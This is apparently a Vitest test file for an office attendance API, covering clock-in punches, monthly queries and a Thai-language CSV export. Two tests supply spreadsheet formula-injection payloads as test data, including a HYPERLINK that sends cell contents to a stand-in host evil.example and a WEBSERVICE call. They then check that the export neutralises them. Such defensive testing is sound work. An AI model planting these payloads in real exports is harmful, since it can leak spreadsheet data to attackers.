import { parse } from 'csv-parse/sync';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startOffice, type OfficeClient, type OfficeServer } from './office-helpers';

let s: OfficeServer;
let dispatch: OfficeClient;
/**
 * Written as YYYY-MM. At 18:00 UTC on 31 January it is already 01:00 on 1 February in Bangkok, so
 * the month has to be taken after adding seven hours.
 */
let month: string;
let demoPerson: number;

beforeAll(async () => {
  s = await startOffice();
  dispatch = await s.login('dispatch');
  const token = await s.phone.login();
  const cards = (await s.phone.call('pisprsaction_load01', [['dev_logintoken0', token]]))['dtData1']!;
  // The id is looked up by its label in the list the server sends, so the test does not depend on
  // a fixed number.
  const clockIn = cards.find((r) => r['ds_ds1t1text'] === 'เข้างาน')!['ds1_id0'];
  const r = await s.phone.call('pisprsaction_act01', [
    ['dev_logintoken0', token],
    ['act_id', String(clockIn)],
    ['act_latitude', '13.7563'],
    ['act_longitude', '100.5018'],
    ['act_picture0namefull', ''],
  ]);
  // A refused punch fails here in the setup and does not surface later as a puzzling empty list.
  expect(r['dtData']?.[0]?.['fnc_sts']).toBe(1);
  // the working day is Bangkok's
  month = new Date(Date.now() + 7 * 3600_000).toISOString().slice(0, 7);
  demoPerson = (await dispatch.get('/people?search=QM0001')).body.items[0].id;
});
afterAll(async () => s?.stop());

describe('attendance', () => {
  it('gives the month of punches per person with positions and map links', async () => {
    const r = await dispatch.get(`/attendance?month=${month}&personId=${demoPerson}`);
    expect(r.status).toBe(200);
    expect(r.body.total).toBe(1);
    const [p] = r.body.items;
    expect(p).toMatchObject({ code: 'QM0001', name: 'นายสมชาย ใจดี' });
    // The array must match in full, so a second punch for this person in the month would fail the
    // test.
    expect(p.punches).toEqual([
      expect.objectContaining({
        action: 'เข้างาน',
        latitude: '13.7563',
        longitude: '100.5018',
        time: expect.stringMatching(/^\d{2}:\d{2}:\d{2}$/),
        mapUrl: expect.stringContaining('13.7563'),
      }),
    ]);
  });

  it('another month has none; a department lists its people', async () => {
    // A person without punches is still listed, with an empty array.
    const other = (await dispatch.get(`/attendance?month=2001-01&personId=${demoPerson}`)).body.items[0];
    expect(other.punches).toEqual([]);
    const deps = (await dispatch.get('/departments')).body.items;
    const first = (await dispatch.get(`/attendance?month=${month}&departmentId=${deps[0].id}`)).body.items;
    expect(first.map((p: { code: string }) => p.code)).toContain('QM0001');
  });

  // "2026-13" has the right shape but names no month, while "2026-1" lacks the second digit; both
  // get the same message.
  it.each(['2026-13', '2026-1', '', 'x'])('refuses the month %j', async (m) => {
    const r = await dispatch.get(`/attendance?month=${m}`);
    expect(r.status).toBe(400);
    expect(r.body.message).toBe('เดือนไม่ถูกต้อง');
  });

  it('exports a CSV that a spreadsheet opens as UTF-8 with Thai', async () => {
    const r = await dispatch.get(`/attendance.csv?month=${month}`);
    expect(r.status).toBe(200);
    expect(r.headers.get('content-type')).toBe('text/csv; charset=utf-8');
    expect(r.headers.get('content-disposition')).toBe(`attachment; filename="attendance-${month}.csv"`);
    // fetch's text() drops a BOM, so the bytes are read as they came
    const raw = Buffer.from(
      await (
        await fetch(`${s.url}/office/api/attendance.csv?month=${month}`, {
          headers: { cookie: dispatch.cookie },
        })
      ).arrayBuffer(),
    );
    // These three bytes are the UTF-8 byte order mark, by which a spreadsheet recognises the
    // encoding.
    expect([...raw.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(raw.toString('utf8')).toContain('เข้างาน');
    expect(r.text).toContain('\r\n');
    const rows = parse(r.text, { bom: true }) as string[][];
    expect(rows[0]).toEqual(['รหัสพนักงาน', 'ชื่อ', 'แผนก', 'วันที่', 'เวลา', 'รายการ', 'ละติจูด', 'ลองจิจูด', 'แผนที่']);
    expect(rows[1]).toEqual(
      expect.arrayContaining(['QM0001', 'นายสมชาย ใจดี', 'เข้างาน', '13.7563', '100.5018']),
    );
  });

  it('keeps a name that looks like a formula from running in the spreadsheet', async () => {
    const admin = await s.login();
    const id = demoPerson;
    // The title is the first part of the name column, so the cell would begin with "=".
    await admin.patch(`/staff/${id}`, { title: '=HYPERLINK("x")' });
    try {
      const rows = parse((await dispatch.get(`/attendance.csv?month=${month}&personId=${id}`)).text, {
        bom: true,
      }) as string[][];
      // Column 1 is the name, now led by an apostrophe; column 6 is the latitude, which must stay
      // a plain number.
      expect(rows[1]![1]).toMatch(/^'=HYPERLINK/);
      expect(rows[1]![6]).toBe('13.7563');
    } finally {
      // the other tests expect the demo person's own name
      await admin.patch(`/staff/${id}`, { title: 'นาย' });
    }
  });

  it("exports a phone user's own line breaks and formulas in name and position as plain cells", async () => {
    const token = await s.phone.login();
    const profile = (pairs: Array<[string, string]>) =>
      s.phone.call('user_upddata01', [['drv_logintoken0', token], ...pairs]);
    const hostileFirst = 'สมชาย\r=HYPERLINK("http://evil.example/?"&A1,"x")';
    const hostileLast = 'ใจดี\n@SUM(1)\t+WEBSERVICE("http://evil.example")';
    expect(
      (
        await profile([
          ['user_namefirst', hostileFirst],
          ['user_namelast', hostileLast],
          ['user_tel0', '0812345678'],
          ['user_email0', 'somchai@example.com'],
        ])
      )['dtData']![0]!['fnc_sts'],
    ).toBe(1);
    try {
      const cards = (await s.phone.call('pisprsaction_load01', [['dev_logintoken0', token]]))['dtData1']!;
      const lunch = cards.find((r) => r['ds_ds1t1text'] === 'พักกลางวัน')!['ds1_id0'];
      const punched = await s.phone.call('pisprsaction_act01', [
        ['dev_logintoken0', token],
        ['act_id', String(lunch)],
        ['act_latitude', '13.7\r\n=HYPERLINK("http://e.x")'],
        ['act_longitude', '-100.5\n-1+1'],
        ['act_picture0namefull', ''],
      ]);
      expect(punched['dtData']![0]!['fnc_sts']).toBe(1);
      const text = (await dispatch.get(`/attendance.csv?month=${month}&personId=${demoPerson}`)).text;
      const rows = parse(text, { bom: true }) as string[][];
      // the header and the person's two punches, nothing that a line break started
      expect(rows).toHaveLength(3);
      const lunchRow = rows.find((r) => r[5] === 'พักกลางวัน')!;
      expect(lunchRow[1]).toBe(
        `นายสมชาย\r'=HYPERLINK("http://evil.example/?"&A1,"x") ใจดี\n'@SUM(1)\t'+WEBSERVICE("http://evil.example")`,
      );
      expect([lunchRow[6], lunchRow[7]]).toEqual([`13.7\r\n'=HYPERLINK("http://e.x")`, `'-100.5\n'-1+1`]);
      // no line of any cell begins as a formula
      for (const cell of rows.flat())
        for (const line of cell.split(/[\r\n\t]/))
          expect(line).not.toMatch(/^[=+@＝＋＠]|^-(?!\d+(\.\d+)?$)/);
    } finally {
      // the other tests expect the demo person's one punch and own name
      await s.phone.db.run("DELETE FROM attendance_punches WHERE latitude LIKE '13.7%HYPERLINK%'");
      await profile([
        ['user_namefirst', 'สมชาย'],
        ['user_namelast', 'ใจดี'],
        ['user_tel0', '0812345678'],
        ['user_email0', 'somchai@example.com'],
      ]);
    }
  });
});
